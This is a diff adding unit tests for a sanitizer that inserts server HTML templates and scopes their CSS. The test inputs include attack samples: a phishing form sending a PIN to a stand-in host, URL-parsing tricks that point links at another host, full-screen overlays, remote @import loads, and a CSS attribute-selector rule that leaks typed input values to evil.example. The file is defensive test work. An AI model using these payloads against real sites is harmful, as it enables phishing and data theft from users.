@@ -104,7 +104,8 @@ describe("inserting a template", () => {
     ["opening with a byte order mark and the style element", BOM + "<style>.card{color:red}</style><div class=\"card\">c</div>"],
   ])("the template's style element stays when %s", (_name, markup) => {
     const place = inserted(markup);
-    expect(place.querySelector("style")!.textContent).toBe(".card{color:red}");
+    // its rule kept, under the placeholder's box
+    expect(place.querySelector("style")!.textContent).toBe(':where([data-template-box="' + place.getAttribute("data-template-box") + '"]) .card{color:red}');
     expect(place.querySelector(".card")!.textContent).toBe("c");
     expect(place.textContent).not.toContain(BOM);
   });
@@ -115,6 +116,75 @@ describe("inserting a template", () => {
     expect(t.templateUriRewriter("//h/x.png")).toBeUndefined();
     expect(t.templateUriRewriter("app/img/x.png")).toBe("app/img/x.png");
     expect(t.templateUriRewriter("data:image/gif;base64,R0")).toBe("data:image/gif;base64,R0");
+  });
+
+  test.each([
+    ["slash backslash", "/\\evil.example/p"],
+    ["two backslashes", "\\\\evil.example/p"],
+    ["a tab between the slashes", "/\t/evil.example/p"],
+    ["a line break before them", "\n//evil.example/p"],
+    ["a blank before them", " //evil.example/p"],
+    ["backslash slash", "\\/evil.example/p"],
+  ])("an address the browser reads as another host (%s) gives no link or picture", (_name, address) => {
+    const place = inserted('<a href="' + address + '">l</a><img src="' + address + '">');
+    expect([place.querySelector("a")!.hasAttribute("href"), place.querySelector("img")!.hasAttribute("src")]).toEqual([false, false]);
+  });
+});
+
+describe("a template is a card face, not a page", () => {
+  const inserted = (markup: string) => {
+    const place = document.createElement("div");
+    t.insertServerTemplate(place, markup);
+    return place;
+  };
+  const box = (place: Element) => ':where([data-template-box="' + place.getAttribute("data-template-box") + '"])';
+
+  test("forms, their controls and the attributes that send or open elsewhere go; the text around them stays", () => {
+    const place = inserted(
+      '<form action="https://phish.example/collect" method="get"><p>Your session has expired. Confirm your PIN</p>' +
+        '<input type="password" name="pin"><select name="s"><option>1</option></select><textarea name="t"></textarea>' +
+        '<button formaction="https://phish.example/b">OK</button></form>' +
+        '<a href="https://retail.example/" target="_top">t</a><div form="f" formaction="https://phish.example/x">d</div>',
+    );
+    expect(place.querySelectorAll("form, input, button, select, textarea, option").length).toBe(0);
+    expect(place.querySelectorAll("[target], [formaction], [form], [action]").length).toBe(0);
+    expect(place.querySelector("p")!.textContent).toBe("Your session has expired. Confirm your PIN");
+    expect(place.querySelector("a")!.getAttribute("href")).toBe("https://retail.example/");
+  });
+
+  test.each([
+    ["fixed", "position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647", "top:0;left:0;width:100%;height:100%;z-index:2147483647"],
+    ["sticky, escaped", "color:red;position:st\\69 cky", "color:red"],
+    ["a picture of another host", "background:url(http://evil.example/a.png);color:red", "color:red"],
+    ["an https picture", "background:url(https://cdn.example/a.png)", ""],
+    ["a picture of the app and relative", "position:relative;background:url(app/a.png)", "position:relative;background:url(app/a.png)"],
+  ])("a style attribute keeps only what stays in the box and asks no other host (%s)", (_name, style, kept) => {
+    const place = inserted('<div class="c" style="' + style + '">x</div>');
+    expect(place.querySelector(".c")!.getAttribute("style") || "").toBe(kept);
+  });
+
+  test.each([
+    ["a rule of the app's own bar", ".zovMBar{display:none !important}", (b: string) => b + " .zovMBar{display:none !important}"],
+    ["each selector of a list, with brackets and strings", '.a, .b:is(.c, .d), .e[title="x,y"]{color:red}', (b: string) => b + " .a, " + b + " .b:is(.c, .d), " + b + ' .e[title="x,y"]{color:red}'],
+    ["media rules kept with their rules scoped", "@media (min-width: 10px){body .x{color:red}}", (b: string) => "@media (min-width: 10px){" + b + " body .x{color:red}}"],
+    ["fixed and sticky positions go, the rest of the rule stays", ".a{position:fixed;z-index:2147483647}.b{position:sticky}.c{position:absolute;top:0}", (b: string) => b + " .a{z-index:2147483647}\n" + b + " .c{position:absolute;top:0}"],
+    ["imports, font faces and key frames go", "@import url(https://evil.example/a.css);@font-face{font-family:x;src:url(http://evil.example/f.woff)}@keyframes k{from{color:red}}.a{color:red}", (b: string) => b + " .a{color:red}"],
+    ["addresses: data pictures and the app's own stay, other hosts go", '.a{background:url("data:image/png;base64,AAA")}.b{background:url(app/x.png)}.c{background:url(http://evil.example/x)}.d{background:url(https://evil.example/x)}.e{background:url(/\\\\evil.example/x)}.g{background:url("\\\\\\\\evil.example/x")}.f{background:u\\72l(//evil.example/x)}', (b: string) => b + ' .a{background:url("data:image/png;base64,AAA")}\n' + b + " .b{background:url(app/x.png)}"],
+    ["attribute tests that read a typed value ask nobody", 'input[value^="5"]{background:url(https://evil.example/first-5)}', () => ""],
+    ["values taken from elsewhere go", ".a{--u:url(http://evil.example/x);background:var(--u)}.b{background:image-set(\"http://evil.example/x\" 1x)}", () => ""],
+    ["a string that hides a comment does not hide its address", '.a{content:"/*" url(http://evil.example/x) "*/"}', () => ""],
+    ["a brace inside an address does not end the rule", ".a{background:url(x{y)}.zovMBar{display:none}", (b: string) => b + " .a{background:url(x{y)}\n" + b + " .zovMBar{display:none}"],
+    ["a rule that cannot be read whole takes the element with it", ".a{color:red}}.zovMBar{display:none}", () => null],
+  ])("a style element's rules reach only the template's box (%s)", (_name, css, expected) => {
+    const place = inserted("<style>" + css + '</style><div class="a">x</div>');
+    const style = place.querySelector("style");
+    const want = expected(box(place));
+    expect(style ? style.textContent : null).toBe(want === "" ? "" : want);
+  });
+
+  test("a style element whose every rule goes leaves no rule behind", () => {
+    const place = inserted("<style>@import 'https://evil.example/a.css';</style><p>x</p>");
+    expect(place.querySelector("style") ? place.querySelector("style")!.textContent : "").toBe("");
   });
 });
 
